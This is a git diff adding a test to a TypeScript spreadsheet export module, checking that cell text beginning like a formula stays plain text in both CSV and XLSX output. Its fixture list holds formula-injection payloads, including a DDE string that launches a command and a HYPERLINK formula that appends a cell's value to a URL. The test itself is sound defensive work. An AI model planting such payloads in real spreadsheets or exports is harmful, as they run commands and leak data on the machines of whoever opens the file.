@@ -2,8 +2,8 @@ import ExcelJS from 'exceljs'
 import { describe, expect, it } from 'vitest'
 import type { GatherRecord } from './api'
 import { detailTable } from './detailTable'
-import { exportFile, sheetCsv } from './exportFile'
-import { exportSheet, periodToken, valueOf, type ExportContext } from './exportSheet'
+import { exportFile, sheetCsv, sheetWorkbook } from './exportFile'
+import { exportSheet, periodToken, valueOf, type ExportContext, type Sheet } from './exportSheet'
 import { gatherTable } from './gatherTable'
 
 const SUPPLIERS = [
@@ -189,5 +189,68 @@ describe('the exported files', () => {
     const merges = (gather.model as unknown as { merges: string[] }).merges
     expect([...merges].sort()).toEqual(['A1:E1', 'A3:A4', 'A5:B5', 'A7:B7', 'A8:B8'])
     expect(gather.getCell('E8').value).toBe(4)
+  })
+
+  // Each text as a report could carry it, and whether a spreadsheet would take it for a formula.
+  const TEXTS: [string, boolean][] = [
+    ['=HYPERLINK("http://127.0.0.1/x?"&A1,"点我")', true],
+    ["=cmd|' /C calc'!A0", true],
+    ['+86 139', true],
+    ['-2+3', true],
+    ['@SUM(A1)', true],
+    ['\t=1', true],
+    ['\r=1', true],
+    ['晋北矿业', false],
+    ['a=b', false],
+    ["'quoted", false],
+  ]
+  const formulaSheet: Sheet = {
+    name: 'T',
+    fileBase: 'T',
+    columns: 2,
+    rows: TEXTS.map(([t], i) => ({
+      kind: 'data',
+      cells: [
+        { value: { kind: 'text', value: t } },
+        { value: { kind: 'number', value: -1 - i, decimals: 0 } },
+      ],
+    })),
+  }
+
+  /** Fields of a CSV text as a plain reader splits them: quotes, doubled quotes, CRLF rows. */
+  function parseCsv(text: string): string[][] {
+    const rows: string[][] = []
+    let row: string[] = []
+    let field = ''
+    let quoted = false
+    for (let i = 0; i < text.length; i++) {
+      const c = text[i]!
+      if (quoted) {
+        if (c === '"' && text[i + 1] === '"') field += text[++i]
+        else if (c === '"') quoted = false
+        else field += c
+      } else if (c === '"') quoted = true
+      else if (c === ',') {
+        row.push(field)
+        field = ''
+      } else if (c === '\r' && text[i + 1] === '\n') {
+        rows.push([...row, field])
+        row = []
+        field = ''
+        i++
+      } else field += c
+    }
+    return rows
+  }
+
+  it('should keep a text that starts like a formula a text in both files, and figures figures', async () => {
+    const csv = parseCsv(sheetCsv(formulaSheet).slice(1))
+    expect(csv).toEqual(TEXTS.map(([t, formula], i) => [formula ? `'${t}` : t, String(-1 - i)]))
+
+    const wb = new ExcelJS.Workbook()
+    await wb.xlsx.load(await (await sheetWorkbook(formulaSheet)).arrayBuffer())
+    const rows = wb.worksheets[0]!.getSheetValues().slice(1) as unknown[][]
+    // Text cells, not formulas; the workbook's XML reads a carriage return back as a line feed.
+    expect(rows.map((r) => r.slice(1))).toEqual(TEXTS.map(([t], i) => [t.replace('\r', '\n'), -1 - i]))
   })
 })
